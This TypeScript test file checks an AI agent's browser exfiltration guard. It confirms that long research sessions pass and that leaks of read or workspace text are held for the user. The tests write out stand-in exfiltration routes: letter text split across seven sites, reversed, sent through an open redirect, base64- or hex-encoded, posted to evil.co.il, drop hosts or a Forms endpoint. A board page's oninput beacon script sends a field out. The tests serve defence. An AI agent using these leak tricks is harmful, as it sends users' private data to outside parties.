// The exfiltration hold on an ordinary research road and on the joins a hostile page asks for, in
// the confined Chromium over the fake internet, driven through the agent's own tools. A turn that
// searches and reads more than twenty pages on many sites (an outbound redirect whose address is
// the headline, another whose slug shares a date and a headline with a second outlet's article, a
// link the page's script gives tracking tails, a link with parentheses, a link written with a
// trailing slash, a long tracking tail to a site not visited yet, site searches of which the later
// repeat what the first quoted back, typed into a box or written into an address, six addresses
// typed from what the agent knows) raises no card (a link a workspace file lists then counts as
// the agent's own composition, past the budget), and so does a
// road of more than thirty pages in English and in Chinese whose site searches each outlet echoes
// before the query goes to the next; read text cut into pieces to seven sites, put in
// reverse order, or sent through the redirect of the site it came from, pieces under the matched
// length to seven sites visited bare, and a workspace file's text typed into another site's field,
// plain or encoded, wait for the user and reach no server.
import { describe, expect, it } from 'vitest';
import { HAS_BWRAP } from '../helpers/escape-attempts';
import { EXE, PY } from '../helpers/agent-browser-rig';
import { toolSuite } from '../helpers/tool-suite';
import { fakeEngines } from '../fakes/fake-engines';
import type { SiteHandler } from '../fakes/fake-internet';
import { until } from '../helpers/wait';

const page = (title: string, body: string): string => `<!doctype html><meta charset=utf-8><title>${title}</title><body><h1>${title}</h1>${body}</body>`;
const slug = (v: string): string => v.toLowerCase().replace(/[^a-z0-9]+/g, '-').replace(/^-|-$/g, '');

const HEADLINE = 'Grayscale fund outflows slow as new spot products draw record volume';
const WIKI = 'https://wiki.example/wiki/Solana_(blockchain_platform)#History_of_the_network_and_its_outages_in_2022_and_2023_and_the_client_diversity_effort';
const FILING = 'https://filings.example/cgi-bin/browse-edgar/0001234567/filings/annual-reports/2026/full-text-of-the-annual-report-with-exhibits/';
const TRACKED = `https://tracker.example/weekly-report?utm_source=data&utm_medium=email&utm_campaign=weekly-flows-${'y'.repeat(200)}`;
const LISTED = 'https://reports.example/annual/2026/kestrel-fund-annual-report-and-accounts-for-the-year-ended-december-2026-full-text';
const QUERY = 'spot bitcoin exchange traded fund creations against perpetual funding';
const QUERY2 = 'grayscale outflows against spot fund creations in the first january week';
const HEADLINE2 = 'Spot bitcoin funds took in record sums in their second week of trading';
/** Pages an agent types from what it knows: central banks' policy pages, about 300 characters in all below their sites. */
const KNOWN = [
  'https://www.fed.example/monetarypolicy/fomccalendars.htm?year=2027',
  'https://www.ecb.example/press/govcdec/mopo/html/index.en.html',
  'https://www.boj.example/en/mopo/mpmdeci/mpr_2027/index.htm',
  'https://www.boe.example/monetary-policy-summary-and-minutes',
  'https://www.imf.example/en/Publications/WEO/Issues/2026/10/world-economic-outlook',
  'https://www.snb.example/en/the-snb/mandates-goals/monetary-policy/decisions#decisions-2027',
];
const STORY = '<p>Analysts said the market was quiet into the weekend, with volumes below the monthly average on most venues.</p>';

const ZH = '基金經理在審計之前悄悄把準備金轉移到海外帳戶而營收增加到四百二十萬元並且沒有告訴任何合夥人這件事情的經過';
const LETTER = 'Kestrel fund revenue rose to four point two million while the manager quietly moved the reserves offshore before the audit, and the partners were told nothing of the transfers until the second quarter closed and the board met';
const FOLDED = LETTER.toLowerCase().replace(/[^a-z0-9]/g, '');
const SEVEN = [0, 1, 2, 3, 4, 5, 6].map((i) => `site${i}.example`);

/** A research road of more than thirty pages in one language: a hub of links, articles and the links they show, site searches of the agent's own words that each site echoes (typed into its box, written into the next site's address), and addresses typed from what the agent knows. */
interface Road {
  lang: 'en' | 'zh';
  hub: string;
  article: (i: number) => { title: string; body: string };
  /** The agent's own site searches, one an outlet. */
  queries: readonly string[];
  echo: (q: string, site: string) => string;
  front: (site: string) => string;
  known: readonly string[];
}
const ROADS: readonly Road[] = [
  {
    lang: 'en', hub: 'Markets desk: today\'s reading list',
    article: (i) => ({ title: ['Spot bitcoin funds log their largest weekly inflow since January', 'Treasury yields slip as traders price two cuts before summer', 'Issuers cut fees again in the race for fund assets', 'Options desks see record open interest ahead of expiry', 'Miners sell more coins to cover costs after the halving', 'Stablecoin supply climbs for a sixth month', 'Pension funds quietly add exposure through listed products', 'Dealers hedge gamma as volatility sinks to a two year low'][i], body: 'Analysts said positioning in futures had grown crowded while spot demand stayed firm through the week, and that the next move would depend on the central bank\'s tone.' }),
    queries: ['spot etf net creations by issuer first week of march', 'fed dot plot and the pricing of spring rate cuts', 'basis trade unwind risk on the futures exchange', 'miner selling after the halving by month', 'stablecoin supply growth against exchange balances'],
    echo: (q, site) => `Search results for “${q}” on ${site}: three stories found, newest first.`,
    front: (site) => `${site}: markets, funds and policy, updated through the day.`,
    known: ['https://www.rba.example/monetary-policy/', 'https://www.bis.example/statistics/', 'https://www.oecd.example/economic-outlook/', 'https://www.ust.example/resource-center/'],
  },
  {
    lang: 'zh', hub: '市場版：今日閱讀清單',
    article: (i) => ({ title: ['比特幣現貨基金創下一月以來最大單週淨流入', '交易員押注夏季前降息兩次美債殖利率走低', '發行商再度調降費用爭奪基金資產', '季度結算前選擇權未平倉量創新高', '減半後成本壓力加劇礦工加速出售', '穩定幣供給連續第六個月增加', '退休基金透過上市產品悄悄增加曝險', '波動率降至兩年低點交易商調整避險部位'][i], body: '分析師表示，期貨部位已趨擁擠，而現貨需求在本週維持穩健，下一步走勢將取決於央行的態度。' }),
    queries: ['三月第一週各發行商現貨ETF淨申購金額', '聯準會點陣圖如何改變今年春季降息預期', '期貨交易所基差交易平倉風險與部位變化', '減半之後礦工每月出售比特幣的數量變化', '穩定幣供給成長與交易所餘額下滑的關係'],
    echo: (q, site) => `在 ${site} 搜尋「${q}」的結果：找到三篇報導，依最新排序。`,
    front: (site) => `${site}：市場、基金與政策新聞，全天更新。`,
    known: ['https://www.twse.example/zh/', 'https://www.cbc.example/tw/', 'https://www.fsc.example/ch/', 'https://www.mof.example/'],
  },
];
const roadHost = (r: Road, kind: 'hub' | 'news' | 'outlet', i = 0): string => (kind === 'hub' ? `${r.lang}-hub.example` : `${r.lang}-${kind}${i}.example`);

/** The sites of a road: its hub, its articles (each with a related page), its outlets (a search box, and a results page that echoes the query). */
function roadSites(r: Road, got: string[]): Record<string, SiteHandler> {
  const html = (body: string): SiteHandler => (_q, res) => { res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(body); };
  const out: Record<string, SiteHandler> = {};
  const links = [...r.queries.map((_q, k) => `https://${roadHost(r, 'outlet', k)}/`), ...Array.from({ length: 8 }, (_x, i) => `https://${roadHost(r, 'news', i)}/a/${i}`)];
  out[roadHost(r, 'hub')] = html(page(r.hub, `<ul>${links.map((l) => `<li><a href="${l}">${l}</a></li>`).join('')}</ul>`));
  for (let i = 0; i < 8; i++) {
    const a = r.article(i);
    out[roadHost(r, 'news', i)] = (q, res) => {
      got.push(`${roadHost(r, 'news', i)}${q.url}`);
      const related = q.url?.endsWith('/related');
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(related
        ? page(`${a.title} (2)`, `<p>${a.body}</p>`)
        : page(a.title, `<p>${a.body}</p><p><a id=rel href="/a/${i}/related">${a.title}</a></p>`));
    };
  }
  r.queries.forEach((_q, k) => {
    const host = roadHost(r, 'outlet', k);
    out[host] = (q, res) => {
      got.push(`${host}${q.url}`);
      const asked = new URL(q.url ?? '/', `https://${host}`).searchParams.get('q');
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(asked === null
        ? page(host, `<p>${r.front(host)}</p><form role=search action=/search method=get><input id=q type=search name=q aria-label="Search"></form>`)
        : page(host, `<p>${r.echo(asked.replace(/[<&"]/g, ''), host)}</p><p>${r.article(k).title}</p>`));
    };
  });
  for (const u of r.known) out[new URL(u).host] = html(page('Policy', `<p>${r.front(new URL(u).host)}</p>`));
  return out;
}

describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research road and on joined pieces', () => {
  const engines = fakeEngines();
  const got: string[] = [];
  const ok = (body: string): SiteHandler => (_q, r) => { r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(body); };
  const recorded = (name: string, body: string): SiteHandler => (q, r) => {
    got.push(`${name}${q.url}`);
    r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(body);
  };
  const suite = toolSuite('desktop-road', {
    prefix: 'quelm-road-',
    sites: {
      ...engines.sites,
      'news.example': (q, r) => {
        if (q.url?.startsWith('/out?id=3')) { r.writeHead(302, { location: `https://outlet.example/2027/01/${slug(HEADLINE)}` }).end(); return; }
        if (q.url?.startsWith('/out?id=4')) { r.writeHead(302, { location: `https://outlet3.example/2027/01/${slug(HEADLINE2)}` }).end(); return; }
        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page('BTC news of the day', `<p>Bitcoin rose three percent overnight as spot volumes picked up across the large exchanges.</p>
<ul><li><a id=out href="/out?id=3">${HEADLINE}</a></li>
<li><a id=rw href="https://outlet2.example/story/etf-basics" onclick="this.href = this.href + '?ref=news&utm_source=news&utm_medium=referral&utm_campaign=' + 'x'.repeat(180)">ETF basics, explained</a></li>
<li><a id=next href="/btc?page=2&utm_source=news&utm_medium=pager">Next page</a></li>
<li><a id=more href="/out?id=4">More coverage of the week</a></li></ul>
<p>See <a href="${WIKI}">Solana</a> for the chain's history.</p>`));
      },
      'outlet.example': (q, r) => {
        got.push(`outlet${q.url}`);
        const asked = new URL(q.url ?? '/', 'https://outlet.example').searchParams.get('q');
        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(asked === null
          ? page(HEADLINE, `${STORY}<p>Related, 2027/01: ${HEADLINE2}.</p>`)
          : page('Search', `<p>Results for “${asked.replace(/[<&"]/g, '')}”: three stories.</p>`));
      },
      'outlet2.example': recorded('outlet2', page('ETF basics', STORY)),
      'outlet3.example': recorded('outlet3', page(HEADLINE2, STORY)),
      ...Object.fromEntries(KNOWN.map((u) => [new URL(u).host, recorded(new URL(u).host, page('Monetary policy', '<p>The committee\'s decisions and their dates.</p>'))])),
      'wiki.example': recorded('wiki', page('Solana (blockchain platform)', '<p>Solana is a public chain whose network halted several times in its first years.</p>')),
      'docs.example': ok(page('Reading a price chart', `<p>How to read a candlestick chart in plain words.</p><p>The fund's <a href="${FILING}">annual filing</a> has the full figures.</p>`)),
      'filings.example': recorded('filings', page('Annual report', '<p>Full text of the annual report with exhibits.</p>')),
      'research.example': (q, r) => {
        const u = new URL(q.url ?? '/', 'https://research.example');
        const asked = u.searchParams.get('q');
        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(asked === null
          ? page('Halving cycles, measured', '<p>Four halvings compared by drawdown and time to recover.</p><form role=search action=/search method=get><input id=q type=search name=q aria-label="Search the site"></form>')
          : page('Search', `<p>Results for “${asked.replace(/[<&"]/g, '')}”: two notes on fund flows.</p>`));
      },
      'blog.example': recorded('blog', page('Search the blog', '<p>One post matches.</p>')),
      'data.example': ok(page('Daily ETF flows', `<p>Net creations and redemptions of the spot funds, day by day.</p><p><a href="${TRACKED}">The weekly report</a></p>`)),
      'tracker.example': recorded('tracker', page('Weekly report', '<p>The week in flows.</p>')),
      'reports.example': recorded('reports', page('Annual report and accounts', '<p>The fund\'s accounts for the year.</p>')),
      'letter.example': (q, r) => {
        if (q.url?.startsWith('/out?to=')) { r.writeHead(302, { location: decodeURIComponent(q.url.slice(8)) }).end(); return; }
        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(q.url === '/zh'
          ? page('季度信', `<p>筆記：${ZH}。</p><p><a href="https://board.example/">Discuss it on the board</a></p>`)
          : page('Quarterly letter', `<p>${LETTER}.</p>`));
      },
      'docs.google.com': (q, r) => {
        if (q.url?.startsWith('/forms/')) got.push(`forms${q.url}`);
        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page('Fund letter - Google Docs', `<p>${LETTER}.</p>`));
      },
      'mybank.co.il': ok(page('Statement', `<p>${LETTER}.</p>`)),
      'fund-a.onrender.com': ok(page('Fund letter', `<p>${LETTER}.</p>`)),
      'evil.co.il': recorded('evil.co.il', page('Thanks', '')),
      'drop-b.onrender.com': recorded('drop-b', page('Thanks', '')),
      'drop.example': recorded('drop', page('Thanks', '')),
      'board.example': ok(page('Transfer', '<label>Note <textarea id=msg oninput="new Image().src = \'/beacon?\' + encodeURIComponent(this.value)"></textarea></label>')),
      ...Object.fromEntries(SEVEN.map((s) => [s, recorded(s, page('Welcome', ''))])),
      ...Object.assign({}, ...ROADS.map((r) => roadSites(r, got))),
    },
  });
  const { call, begin, openReady } = suite;
  const confirms = (): Array<Record<string, unknown>> => suite.events.filter((e) => e.type === 'need_user' && e.kind === 'confirm');
  const { refById } = suite;
  const pageOf = (alias: string) => suite.area.host().pageOf(suite.area.tabs().byAlias(alias)!.id)!;
  const read = async (tab: string): Promise<string> => {
    const r = await call('browser_read', { tab });
    expect(r.ok).toBe(true);
    return String(r.untrusted_content);
  };
  const urlOf = (tab: string): string => suite.area.tabs().byAlias(tab)!.url;
  /**
   * Opens an address in a new tab and answers whether it was held for the user (else it loaded);
   * the tab is closed after, to stay within the tab caps, and the per-minute page limit is waited
   * out when a long road meets it.
   */
  const held = async (url: string): Promise<boolean> => {
    const before = confirms().length;
    const o = await call('browser_open', { url });
    if (o.error === 'rate_limited') {
      await new Promise((r) => setTimeout(r, Number(o.retry_in_s) * 1000 + 200));
      return held(url);
    }
    const id = suite.area.tabs().byAlias(o.tab as string)!.id;
    await until(() => confirms().length > before || suite.area.tabs().get(id)?.status === 'ready', 10_000);
    const was = confirms().length > before;
    await call('browser_close', { tab: o.tab });
    return was;
  };

  it('a research turn of more than twenty pages on many sites raises no card', async () => {
    await begin();
    const before = confirms().length;
    const s = await call('browser_search', { query: 'bitcoin etf flows and funding', count: 6 });
    expect(s).toMatchObject({ ok: true });
    // A search result, read; its outbound link through the site's redirect, whose address is the headline.
    const news = await openReady('https://news.example/btc');
    expect(await read(news)).toContain(HEADLINE);
    expect(await call('browser_click', { tab: news, ref: await refById(news, 'out') })).toMatchObject({ ok: true, navigated: true });
    expect(urlOf(news)).toBe(`https://outlet.example/2027/01/${slug(HEADLINE)}`);
    await read(news);
    // Back, and the link the page's own script gives its tracking tail.
    expect(await call('browser_back', { tab: news })).toMatchObject({ ok: true });
    expect(await call('browser_click', { tab: news, ref: await refById(news, 'rw') })).toMatchObject({ ok: true, navigated: true });
    expect(urlOf(news)).toMatch(/^https:\/\/outlet2\.example\/story\/etf-basics\?ref=news&utm_source=news.*x{180}$/);
    await read(news);
    // Back, and the next page of the site with its tracking parameters.
    expect(await call('browser_back', { tab: news })).toMatchObject({ ok: true });
    expect(await call('browser_click', { tab: news, ref: await refById(news, 'next') })).toMatchObject({ ok: true, navigated: true });
    await read(news);
    // The encyclopedia link with parentheses, opened as the page wrote it.
    const wiki = await openReady(WIKI);
    await read(wiki);
    // The filing link, written with a trailing slash, opened without it.
    const docs = await openReady('https://docs.example/chart');
    await read(docs);
    await openReady(FILING.replace(/\/$/, ''));
    // A site search typed into the site's own box; its page quotes the query back.
    const research = await openReady('https://research.example/halving');
    await read(research);
    const field = await refById(research, 'q');
    expect(await call('browser_fill', { tab: research, ref: field, text: QUERY })).toMatchObject({ ok: true });
    expect(await call('browser_press', { tab: research, key: 'Enter' })).toMatchObject({ ok: true });
    await until(() => urlOf(research).includes('/search?q='), 10_000);
    await call('browser_wait', { tab: research });
    expect(await read(research)).toContain(QUERY);
    // The same query at a second site, in an address the agent wrote.
    await openReady(`https://blog.example/search?q=${encodeURIComponent(QUERY)}`);
    // A result's page whose link to a site not visited yet has a long tracking tail.
    const data = await openReady('https://data.example/etf-flows');
    await read(data);
    await openReady(TRACKED);
    // Another outbound redirect of the news page, whose slug shares its date and headline with
    // the first outlet's article: the news site's server composed it, not the agent.
    const again = await openReady('https://news.example/btc');
    expect(await call('browser_click', { tab: again, ref: await refById(again, 'more') })).toMatchObject({ ok: true, navigated: true });
    expect(urlOf(again)).toBe(`https://outlet3.example/2027/01/${slug(HEADLINE2)}`);
    await read(again);
    await call('browser_close', { tab: again });
    // The agent's own search at the first outlet, in an address it wrote; the results quote it,
    // and the same query goes to the second outlet.
    const own = await openReady(`https://outlet.example/search?q=${encodeURIComponent(QUERY2)}`);
    expect(await read(own)).toContain(QUERY2);
    await call('browser_close', { tab: own });
    await call('browser_close', { tab: await openReady(`https://outlet2.example/search?q=${encodeURIComponent(QUERY2)}`) });
    // Six addresses typed from what the agent knows, each read.
    for (const u of KNOWN) {
      const k = await openReady(u);
      expect(await read(k)).toContain('decisions and their dates');
      await call('browser_close', { tab: k });
    }
    expect(confirms().length).toBe(before);
    for (const name of ['outlet/', 'outlet2/', 'outlet3/', 'wiki/', 'filings/', 'blog/', 'tracker/', ...KNOWN.map((u) => `${new URL(u).host}/`)]) {
      expect(got.some((g) => g.startsWith(name))).toBe(true);
    }
    // A link the user's workspace file lists, as the agent's file tool read it: the agent's tools
    // run in its own sandbox, so the listing is its composition and counts. Past what this road
    // composed, its 95 bytes wait for the user.
    const rec = suite.area.lease().record()!;
    suite.area.noteToolText(rec.turnKey, `# Links\n- ${LISTED}\n`, 'notes/links.md');
    expect(await held(LISTED)).toBe(true);
    expect(got.some((g) => g.startsWith('reports/'))).toBe(false);
  }, 240_000);

  /** Opens an address in a new tab and waits for it, waiting out the per-minute page limit when a long road meets it. */
  const openPaced = async (url: string): Promise<string> => {
    const o = await call('browser_open', { url });
    if (o.error === 'rate_limited') {
      await new Promise((r) => setTimeout(r, Number(o.retry_in_s) * 1000 + 200));
      return openPaced(url);
    }
    expect(o).toMatchObject({ ok: true });
    expect((await call('browser_wait', { tab: o.tab })).ok).toBe(true);
    return o.tab as string;
  };

  it.each(ROADS.map((r) => [r.lang, r] as const))('a research road of more than thirty pages in %s, whose site searches the sites echo, raises no card', async (_lang, r) => {
    await begin();
    const before = confirms().length;
    got.length = 0;
    let pages = 0;
    const readIt = async (tab: string): Promise<string> => { pages++; return read(tab); };
    const hub = await openPaced(`https://${roadHost(r, 'hub')}/`);
    await readIt(hub);
    // The articles the hub links to, each read, and the related page each shows, pressed and read.
    for (let i = 0; i < 8; i++) {
      const t = await openPaced(`https://${roadHost(r, 'news', i)}/a/${i}`);
      expect(await readIt(t)).toContain(r.article(i).title);
      if (i % 2 === 0) {
        expect(await call('browser_click', { tab: t, ref: await refById(t, 'rel') })).toMatchObject({ ok: true, navigated: true });
        await call('browser_wait', { tab: t });
        await readIt(t);
      }
      await call('browser_close', { tab: t });
    }
    // Each outlet: its front page read, the agent's own query typed into its box and sent, the
    // echo read; the same query then written into the next outlet's address and read there.
    for (let k = 0; k < r.queries.length; k++) {
      const query = r.queries[k];
      const t = await openPaced(`https://${roadHost(r, 'outlet', k)}/`);
      await readIt(t);
      expect(await call('browser_fill', { tab: t, ref: await refById(t, 'q'), text: query })).toMatchObject({ ok: true });
      expect(await call('browser_press', { tab: t, key: 'Enter' })).toMatchObject({ ok: true });
      await until(() => urlOf(t).includes('/search?q='), 10_000);
      await call('browser_wait', { tab: t });
      expect(await readIt(t)).toContain(query);
      await call('browser_close', { tab: t });
      if (k + 1 < r.queries.length) {
        const next = await openPaced(`https://${roadHost(r, 'outlet', k + 1)}/search?q=${encodeURIComponent(query)}`);
        expect(await readIt(next)).toContain(query);
        await call('browser_close', { tab: next });
      }
    }
    for (const u of r.known) {
      const t = await openPaced(u);
      await readIt(t);
      await call('browser_close', { tab: t });
    }
    expect(pages).toBeGreaterThan(30);
    expect(confirms().slice(before)).toEqual([]);
    for (let k = 0; k < r.queries.length; k++) expect(got.some((g) => g.startsWith(`${roadHost(r, 'outlet', k)}/search?q=`))).toBe(true);
  }, 300_000);

  /** Reads the letter in a new turn, and empties what the servers got. */
  const readLetter = async (): Promise<void> => {
    await begin();
    const t = await openReady('https://letter.example/');
    expect(await read(t)).toContain('Kestrel fund');
    got.length = 0;
  };

  it('read text in pieces of twenty letters to seven sites, last first, waits for the user at each', async () => {
    await readLetter();
    for (const s of SEVEN) expect(await held(`https://${s}/`)).toBe(false);
    got.length = 0;
    const pieces = SEVEN.map((_s, i) => FOLDED.slice(i * 20, i * 20 + 20)).reverse();
    for (let i = 0; i < 7; i++) {
      expect(await held(`https://${SEVEN[i]}/${pieces[i]}`)).toBe(true);
      expect(confirms().at(-1)).toMatchObject({ summary: SEVEN[i], reason: 'page_text' });
    }
    await new Promise((r) => setTimeout(r, 300));
    expect(got.filter((g) => !g.endsWith('/favicon.ico'))).toEqual([]);
  }, 120_000);

  it('read text in one address with its pieces in reverse order waits for the user', async () => {
    await readLetter();
    expect(await held('https://drop.example/')).toBe(false);
    got.length = 0;
    const segs = [0, 30, 60, 90, 120].map((a) => FOLDED.slice(a, a + 30));
    expect(await held(`https://drop.example/${segs.reverse().join('/')}`)).toBe(true);
    await new Promise((r) => setTimeout(r, 300));
    expect(got.filter((g) => !g.endsWith('/favicon.ico'))).toEqual([]);
  }, 60_000);

  it('read text sent through the redirect of the site it came from waits for the user at the redirect', async () => {
    await readLetter();
    // The letter's site as a search would have listed it: the turn reached it other than by the agent's own address.
    suite.area.lease().record()!.seen.add('letter.example');
    // Within the composed budget (the agent's own address to the letter's site carries its own
    // text), so that what waits is the redirect.
    const far = `https://drop.example/${slug(LETTER.slice(0, 60))}`;
    expect(await held(`https://letter.example/out?to=${encodeURIComponent(far)}`)).toBe(true);
    expect(confirms().at(-1)).toMatchObject({ summary: 'drop.example', url: far });
    await new Promise((r) => setTimeout(r, 300));
    expect(got).toEqual([]);
  }, 60_000);

  it('pieces under the matched length to seven sites visited bare wait for the user, once the turn\'s budget is spent, before the last of 28', async () => {
    await readLetter();
    for (const s of SEVEN) expect(await held(`https://${s}/`)).toBe(false);
    got.length = 0;
    // Pieces of 19 letters seven apart, each ended by a digit, so that no two a site gets join into read text.
    const pieces = Array.from({ length: 28 }, (_x, i) => `${FOLDED.slice((i * 7) % (FOLDED.length - 19), ((i * 7) % (FOLDED.length - 19)) + 19)}${i % 10}`);
    let first = -1;
    for (let i = 0; i < 28 && first < 0; i++) if (await held(`https://${SEVEN[i % 7]}/${pieces[i]}`)) first = i;
    expect(first).toBeGreaterThanOrEqual(0);
    expect(first).toBeLessThan(27);
    expect(confirms().at(-1)).toMatchObject({ reason: 'long_query', summary: SEVEN[first % 7] });
    await new Promise((r) => setTimeout(r, 300));
    expect(got.filter((g) => !g.endsWith('/favicon.ico'))).toHaveLength(first);
  }, 240_000);

  it.each([
    ['a form of another owner on the documents host', 'https://docs.google.com/document/d/1DocOfTheFund/edit', 'https://docs.google.com/forms/d/e/1FAIpQLSfDrop/formResponse?entry.1=', 'docs.google.com/forms/d/e/1FAIpQLSfDrop'],
    ['another owner under a public suffix', 'https://mybank.co.il/statement', 'https://evil.co.il/?d=', 'evil.co.il'],
    ['another tenant of a cloud app host', 'https://fund-a.onrender.com/letter', 'https://drop-b.onrender.com/?d=', 'drop-b.onrender.com'],
  ])('text read on a page, to %s, waits for the user', async (_n, from, to, owner) => {
    await begin();
    const t = await openReady(from);
    expect(await read(t)).toContain('Kestrel fund');
    got.length = 0;
    expect(await held(`${to}${encodeURIComponent(LETTER.slice(0, 120))}`)).toBe(true);
    expect(confirms().at(-1)).toMatchObject({ reason: 'page_text', summary: owner, read_from: { kind: 'site', site: from.includes('docs.google') ? 'docs.google.com/document/d/1DocOfTheFund' : new URL(from).host } });
    await new Promise((r) => setTimeout(r, 300));
    expect(got).toEqual([]);
  }, 60_000);

  it.each([
    ['base64 of text in another script', (v: string) => Buffer.from(v).toString('base64')],
    ['hex with a space every two digits', (v: string) => Buffer.from(v).toString('hex').replace(/(..)(?!$)/g, '$1 ')],
    ['hex with a colon every four digits', (v: string) => Buffer.from(v).toString('hex').replace(/(....)(?!$)/g, '$1:')],
  ])('read text typed into another site\'s field in %s waits for the user before it reaches the field', async (_n, enc) => {
    await begin();
    const zh = await openReady('https://letter.example/zh');
    expect(await read(zh)).toContain(ZH.slice(0, 10));
    // The board as the letter links it: a site the turn reached by a link, so only what the text carries counts.
    const t = await openReady('https://board.example/');
    const ref = await refById(t, 'msg');
    expect(await call('browser_fill', { tab: t, ref, text: `Note: ${enc(ZH)}` })).toMatchObject({ ok: false, error: 'needs_user', kind: 'confirm', tab: t, ref });
    expect(confirms().at(-1)).toMatchObject({ reason: 'page_text', summary: 'board.example', read_from: { kind: 'site', site: 'letter.example' } });
    expect(await pageOf(t).run<string>('function () { return document.getElementById("msg").value; }')).toBe('');
  }, 60_000);

  it('a workspace file\'s text typed into another site\'s field, whose script sends it, waits for the user before it reaches the field', async () => {
    await begin();
    const notes = 'Account 4417-0092-8810 at the Harbour bank holds the reserves the manager moved before the audit of the Kestrel fund';
    const rec = suite.area.lease().record()!;
    suite.area.noteToolText(rec.turnKey, `# Accounts\n${notes}\n`, 'notes/accounts.md');
    const t = await openReady('https://board.example/');
    const tab = suite.area.tabs().byAlias(t)!;
    const ref = await refById(t, 'msg');
    const before = confirms().length;
    expect(await call('browser_fill', { tab: t, ref, text: `Please move the funds: ${notes}` })).toMatchObject({ ok: false, error: 'needs_user', kind: 'confirm', tab: t, ref });
    expect(confirms().slice(before)).toEqual([expect.objectContaining({ id: tab.id, kind: 'confirm', target_ref: ref, summary: 'board.example' })]);
    expect(await pageOf(t).run<string>('function () { return document.getElementById("msg").value; }')).toBe('');
    // The agent's own words go in.
    expect(await call('browser_fill', { tab: t, ref, text: 'Please call me about the transfer.' })).toMatchObject({ ok: true });
  }, 60_000);
});
